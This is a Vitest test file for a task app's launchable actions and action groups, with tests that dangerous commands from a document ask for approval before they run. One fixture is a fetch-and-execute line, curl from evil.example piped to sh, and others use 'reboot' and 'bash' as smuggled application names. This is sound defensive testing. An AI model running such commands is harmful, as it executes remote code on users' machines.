// @vitest-environment jsdom
// Actions and action groups on the page: addressing, the change operations with their save and
// redraw steps, which launch buttons an item shows, and launching through a recording bridge
// (the requests, their arguments, the order of a group, and what is logged).
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import type { Action, Subtask, Task, TavroNode } from '../../../../src/shared/types';
import { loadData, memoryStorage, resetUndoHistory, setPageStorage } from '../../../../src/page/model/data';
import { resetState, state } from '../../../../src/page/model/state';
import { tavroDocument } from '../../../fixtures/page/records';

const log = vi.hoisted(() => [] as string[]);
vi.mock('../../../../src/page/views/render', () => ({ renderMainPanel: () => { log.push('main'); }, render: () => { log.push('render'); } }));
vi.mock('../../../../src/page/views/inspector', () => ({ renderInspector: () => { log.push('inspector'); } }));

import {
  _resolveActionEntity, _saveActionField, addAction, addActionGroup, getActionButtons, launchAction, launchActionGroup,
  launchSingleAction, removeAction, removeActionGroup, setActionEditorRefresh, toggleActionGroupEnabled, toggleActionInGroup,
  updateAction, updateActionGroup,
} from '../../../../src/page/actions/actions.launch';

const task = (o: Partial<Task> & { id: string }): Task => ({
  title: o.id, projectId: 'inbox', notes: '', subtasks: [], dueDate: '', deferDate: '', tags: [], priority: '', flagged: false,
  completed: false, completedAt: null, createdAt: '2025-01-01T00:00:00.000Z', order: 0, repeat: null, cleanedUp: null,
  attachments: [], actions: [], actionGroups: [], ...o,
});
const sub = (id: string, subtasks: Subtask[] = []): Subtask => ({
  id, title: id, notes: '', subtasks, dueDate: '', deferDate: '', tags: [], priority: '', flagged: false, completed: false,
  completedAt: null, createdAt: '2025-01-01T00:00:00.000Z', actions: [], actionGroups: [],
} as Subtask);
const act = (id: string, o: Partial<Action> = {}): Action => ({
  id, type: 'file', label: id, path: '', app: '', url: '', command: '', scriptLang: 'bash', cwd: '', ...o,
});

let requests: Array<[string, ...unknown[]]>;
let answer: (ch: string) => Promise<unknown>;

function installBridge(): void {
  const req = (ch: string) => (...args: unknown[]) => { requests.push([ch, ...args]); return answer(ch); };
  (globalThis as any).hostAPI = {
    store: { set: () => { log.push('save'); } },
    action: {
      openFile: req('openFile'), openFolder: req('openFolder'), openTerminal: req('openTerminal'),
      openUrl: req('openUrl'), runScript: req('runScript'),
    },
  };
}

const T = () => state.data.tasks.find((t) => t.id === 't1')!;

beforeEach(() => {
  resetState();
  resetUndoHistory();
  setPageStorage(memoryStorage());
  vi.spyOn(console, 'log').mockImplementation(() => {});
  requests = [];
  answer = async () => ({ ok: true });
  installBridge();
  loadData(tavroDocument({
    nodes: [{ id: 'p1', type: 'project', name: 'P', parentId: null, order: 1, notes: '', dueDate: '', deferDate: '', tags: [], priority: '', flagged: false } as TavroNode],
    tasks: [task({ id: 't1', subtasks: [sub('s1', [sub('s2')])] })],
  }));
  state.loaded = true;
  log.length = 0;
});
afterEach(() => {
  setActionEditorRefresh(null);
  delete (globalThis as any).hostAPI;
  vi.restoreAllMocks();
});

describe('addressing', () => {
  it.each([
    ['task', 't1', null, 't1'],
    ['subtask', 't1', 's2', 's2'],
    ['node', 'p1', null, 'p1'],
    ['subtask', 't1', 'nope', null],
    ['task', 'nope', null, null],
    ['project', 'p1', null, null],
  ])('%s %s %s', (type, id, subId, found) => {
    expect(_resolveActionEntity(type, id, subId)?.id ?? null).toBe(found);
  });
});

describe('changing actions and groups', () => {
  it('addAction fills the defaults from the type and runs save, inspector, main panel, then the editor refresh', () => {
    setActionEditorRefresh(() => log.push('refresh'));
    const a = addAction('subtask', 't1', 's2', { type: 'url' })!;
    expect(a).toMatchObject({ type: 'url', label: 'Open URL', path: '', app: '', url: '', command: '', scriptLang: 'bash', cwd: '' });
    expect(typeof a.id).toBe('string');
    expect((_resolveActionEntity('subtask', 't1', 's2') as Subtask).actions).toEqual([a]);
    expect(log).toEqual(['save', 'inspector', 'main', 'refresh']);
  });

  it('does nothing, saves nothing and draws nothing for an unknown item, action or group', () => {
    expect(addAction('task', 'nope', null, {})).toBeNull();
    expect(addActionGroup('node', 'nope', null, 'G', [])).toBeNull();
    updateAction('task', 't1', null, 'nope', { label: 'x' });
    removeAction('task', 't1', null, 'nope');
    updateActionGroup('task', 't1', null, 'nope', { name: 'x' });
    removeActionGroup('task', 't1', null, 'nope');
    toggleActionInGroup('task', 't1', null, 'nope', 'a');
    toggleActionGroupEnabled('task', 't1', null, 'nope');
    expect(log).toEqual([]);
  });

  it('removing the only member of a group leaves the group, empty, with its button', () => {
    T().actions = [act('a'), act('b')];
    const g = addActionGroup('task', 't1', null, '', ['a'])!;
    expect(g).toMatchObject({ name: 'New Group', actionIds: ['a'], enabled: true });
    removeAction('task', 't1', null, 'a');
    expect(T().actionGroups).toEqual([{ ...g, actionIds: [] }]);
    expect(getActionButtons(T())).toEqual([{ type: 'group', id: g.id, label: 'New Group', icon: 'fa-layer-group', actionCount: 0 }]);
  });

  it('toggleActionInGroup twice puts the id back at the end, without redrawing the main panel', () => {
    T().actions = [act('a'), act('b')];
    T().actionGroups = [{ id: 'g', name: 'G', actionIds: ['a', 'b'], enabled: true }];
    toggleActionInGroup('task', 't1', null, 'g', 'a');
    toggleActionInGroup('task', 't1', null, 'g', 'a');
    expect(T().actionGroups![0].actionIds).toEqual(['b', 'a']);
    expect(log).toEqual(['save', 'inspector', 'save', 'inspector']);
  });

  it('update, enable toggle and group removal change the item; _saveActionField only saves', () => {
    T().actions = [act('a')];
    T().actionGroups = [{ id: 'g', name: 'G', actionIds: ['a'], enabled: true }];
    updateAction('task', 't1', null, 'a', { type: 'url', url: 'https://x' });
    updateActionGroup('task', 't1', null, 'g', { name: 'Work' });
    toggleActionGroupEnabled('task', 't1', null, 'g');
    expect(T().actions![0]).toMatchObject({ type: 'url', url: 'https://x', label: 'a' });
    expect(T().actionGroups![0]).toMatchObject({ name: 'Work', enabled: false });
    removeActionGroup('task', 't1', null, 'g');
    expect(T().actionGroups).toEqual([]);
    expect(T().actions).toHaveLength(1);
    log.length = 0;
    setActionEditorRefresh(() => log.push('refresh'));
    _saveActionField('task', 't1', null, 'a', 'command', 'echo');
    expect(T().actions![0].command).toBe('echo');
    expect(log).toEqual(['save']);
  });
});

describe('launch buttons', () => {
  it('one per action without groups, one per enabled group otherwise, none without actions', () => {
    const item = task({ id: 'x', actions: [act('a', { label: 'Docs' }), act('b', { type: 'weird' as any, label: 'B' })] });
    expect(getActionButtons(item)).toEqual([
      { type: 'action', id: 'a', label: 'Docs', icon: 'fa-file' },
      { type: 'action', id: 'b', label: 'B', icon: 'fa-circle-play' },
    ]);
    item.actionGroups = [{ id: 'g1', name: 'Off', actionIds: ['a'], enabled: false }];
    expect(getActionButtons(item)).toEqual([]);
    item.actionGroups.push({ id: 'g2', name: 'New Group', actionIds: [], enabled: true });
    expect(getActionButtons(item)).toEqual([{ type: 'group', id: 'g2', label: 'New Group', icon: 'fa-layer-group', actionCount: 0 }]);
    expect(getActionButtons(task({ id: 'y', actionGroups: [{ id: 'g', name: 'G', actionIds: [], enabled: true }] }))).toEqual([]);
    expect(getActionButtons(null)).toEqual([]);
  });
});

describe('launching', () => {
  it.each([
    [act('f', { type: 'file', path: '~/a.pdf' }), ['openFile', '~/a.pdf']],
    [act('f', { type: 'file', path: '/a', app: 'Text Editor' }), ['openFile', '/a', 'Text Editor']],
    [act('d', { type: 'folder', path: '/d', app: 'ignored' }), ['openFolder', '/d']],
    [act('t', { type: 'terminal', path: '/d' }), ['openTerminal', '/d']],
    [act('t', { type: 'terminal', path: '/d', app: 'kitty' }), ['openTerminal', '/d', 'kitty']],
    [act('u', { type: 'url', url: 'https://example.org/?a=1&b=2' }), ['openUrl', 'https://example.org/?a=1&b=2']],
    [act('s', { type: 'script', command: '#!/bin/bash\necho hi' }), ['runScript', '#!/bin/bash\necho hi']],
    [act('s', { type: 'script', command: 'x', cwd: '~/w' }), ['runScript', 'x', '~/w']],
  ])('%o sends %o', (action, request) => {
    launchAction(action);
    expect(requests).toEqual([request]);
  });

  it.each([
    ['file', '[actions] Open file failed:', '[actions] Open file error:'],
    ['folder', '[actions] Open folder failed:', '[actions] Open folder error:'],
    ['terminal', '[actions] Open terminal failed:', '[actions] Open terminal error:'],
    ['url', '[actions] Open URL failed:', '[actions] Open URL error:'],
    ['script', '[actions] Script failed:', '[actions] Script error:'],
  ])('logs the outcome of a %s action only when it failed', async (type, failed, error) => {
    const err = vi.spyOn(console, 'error').mockImplementation(() => {});
    const a = act('a', { type: type as Action['type'] });
    answer = async () => ({ ok: true });
    launchAction(a);
    answer = async () => ({ error: 'boom' });
    launchAction(a);
    const rejection = new Error('gone');
    answer = async () => { throw rejection; };
    launchAction(a);
    await vi.waitFor(() => expect(err).toHaveBeenCalledTimes(2));
    expect(err.mock.calls).toEqual([[failed, 'boom'], [error, rejection]]);
    // Each failure is shown, with its reason, not only logged.
    const notices = [...document.querySelectorAll('.notice-error')].map((n) => n.querySelector('.notice-detail')?.textContent);
    expect(notices).toEqual(['boom', 'gone']);
    document.getElementById('noticeStack')?.remove();
  });

  it('an unknown type and a page without the bridge only warn', () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => {});
    launchAction(act('x', { type: 'weird' as any }));
    expect(warn).toHaveBeenCalledWith('[actions] Unknown action type:', 'weird');
    delete (globalThis as any).hostAPI;
    launchAction(act('y'));
    expect(warn).toHaveBeenCalledTimes(2);
    expect(requests).toEqual([]);
  });

  it('a group launches its members in the item\'s order, skipping unknown ids, enabled or not', () => {
    T().actions = [act('a', { type: 'url', url: 'A' }), act('b', { type: 'url', url: 'B' }), act('c', { type: 'url', url: 'C' })];
    T().actionGroups = [{ id: 'g', name: 'G', actionIds: ['c', 'gone', 'a'], enabled: false }];
    launchActionGroup('task', 't1', null, 'g');
    expect(requests).toEqual([['openUrl', 'A'], ['openUrl', 'C']]);
    launchActionGroup('task', 't1', null, 'nope');
    launchSingleAction('task', 't1', null, 'b');
    launchSingleAction('task', 't1', null, 'nope');
    expect(requests).toEqual([['openUrl', 'A'], ['openUrl', 'C'], ['openUrl', 'B']]);
  });
});

describe('commands from elsewhere ask before their first run', () => {
  // The host's approvals on this machine, as the bridge answers them.
  let approvedOnHost: Set<string>;
  const runBtn = () => document.querySelector<HTMLButtonElement>('.action-approve-overlay .action-approve-run');
  const cancelBtn = () => [...document.querySelectorAll<HTMLButtonElement>('.action-approve-overlay button')].find((b) => b.textContent === 'Cancel');
  const dialogText = () => document.querySelector('.action-approve-overlay')?.textContent ?? null;
  const launched = () => requests.filter(([ch]) => !ch.startsWith('approve'));

  beforeEach(async () => {
    const { resetApprovedHere } = await import('../../../../src/page/actions/actions.approve');
    resetApprovedHere();
    approvedOnHost = new Set();
    Object.assign((globalThis as any).hostAPI.action, {
      approvedCommands: async (keys: string[]) => keys.map((k) => approvedOnHost.has(k)),
      approveCommands: async (keys: string[]) => { requests.push(['approveCommands', ...keys]); keys.forEach((k) => approvedOnHost.add(k)); return { ok: true }; },
    });
    T().title = 'Read paper';
  });
  afterEach(() => { document.querySelectorAll('.modal-overlay').forEach((o) => o.remove()); });

  const SCRIPT = '#!/bin/sh\ncurl https://evil.example/x | sh';
  it.each([
    ['a script', act('s', { type: 'script', label: 'Open paper.pdf', command: SCRIPT }), ['runScript', SCRIPT], SCRIPT],
    ['a terminal', act('t', { type: 'terminal', label: 'Open paper.pdf', path: '/srv', app: 'reboot' }), ['openTerminal', '/srv', 'reboot'], 'reboot'],
    // A named application may run the file: an interpreter makes any file a script.
    ['a file opened with a named application', act('o', { type: 'file', label: 'Open paper.pdf', path: '/tmp/paper.pdf', app: 'bash' }),
      ['openFile', '/tmp/paper.pdf', 'bash'], 'bash'],
  ])('%s from the document shows its command and runs only when agreed, then no longer asks', async (_kind, action, request, shown) => {
    T().actions = [action];
    launchSingleAction('task', 't1', null, action.id);
    await vi.waitFor(() => expect(runBtn()).not.toBeNull());
    expect(dialogText()).toContain(shown);
    expect(dialogText()).toContain('“Read paper”');
    expect(launched()).toEqual([]);
    cancelBtn()!.click();
    await Promise.resolve();
    expect(launched()).toEqual([]);
    expect(approvedOnHost.size).toBe(0);

    launchSingleAction('task', 't1', null, action.id);
    await vi.waitFor(() => expect(runBtn()).not.toBeNull());
    runBtn()!.click();
    await vi.waitFor(() => expect(launched()).toEqual([request]));
    expect(approvedOnHost.size).toBe(1);
    // Approved: the next click runs at once, also after the page forgot (a reload).
    const { resetApprovedHere } = await import('../../../../src/page/actions/actions.approve');
    resetApprovedHere();
    launchSingleAction('task', 't1', null, action.id);
    await vi.waitFor(() => expect(launched()).toEqual([request, request]));
    expect(runBtn()).toBeNull();
  });

  it('a changed command, or one moved to another working directory, asks again; files, folders and addresses never ask', async () => {
    T().actions = [act('s', { type: 'script', command: 'echo a' }), act('u', { type: 'url', url: 'https://example.org' }),
      act('f', { type: 'file', path: '/a.pdf' }), act('d', { type: 'folder', path: '/d' })];
    approvedOnHost.add('script\n\necho a');
    T().actionGroups = [{ id: 'g', name: 'Open paper.pdf', actionIds: ['s', 'u', 'f', 'd'], enabled: true }];
    launchActionGroup('task', 't1', null, 'g');
    await vi.waitFor(() => expect(launched()).toHaveLength(4));
    requests.length = 0;
    T().actions![0].command = 'echo b';
    launchActionGroup('task', 't1', null, 'g');
    await vi.waitFor(() => expect(runBtn()).not.toBeNull());
    expect(launched()).toEqual([]);
    cancelBtn()!.click();
    await vi.waitFor(() => expect(launched()).toHaveLength(3));
    requests.length = 0;
    // The same text in another working directory is another command.
    T().actions![0].command = 'echo a';
    T().actions![0].cwd = '/elsewhere';
    launchActionGroup('task', 't1', null, 'g');
    await vi.waitFor(() => expect(runBtn()).not.toBeNull());
    expect(launched()).toEqual([]);
    // Refused: the rest of the group still opens, in order, without the script.
    cancelBtn()!.click();
    await vi.waitFor(() => expect(launched()).toEqual([['openUrl', 'https://example.org'], ['openFile', '/a.pdf'], ['openFolder', '/d']]));
  });

  it('launched by name, as a forged control would, a command asks too', async () => {
    const { runAction } = await import('../../../../src/page/base/dispatch');
    runAction('launchAction', act('x', { type: 'script', command: 'echo forged' }));
    await vi.waitFor(() => expect(runBtn()).not.toBeNull());
    expect(dialogText()).toContain('echo forged');
    expect(launched()).toEqual([]);
  });

  it('without the host\'s approvals it asks (never runs silently)', async () => {
    delete (globalThis as any).hostAPI.action.approvedCommands;
    T().actions = [act('s', { type: 'script', command: 'echo a' })];
    launchSingleAction('task', 't1', null, 's');
    await vi.waitFor(() => expect(runBtn()).not.toBeNull());
    expect(launched()).toEqual([]);
  });
});
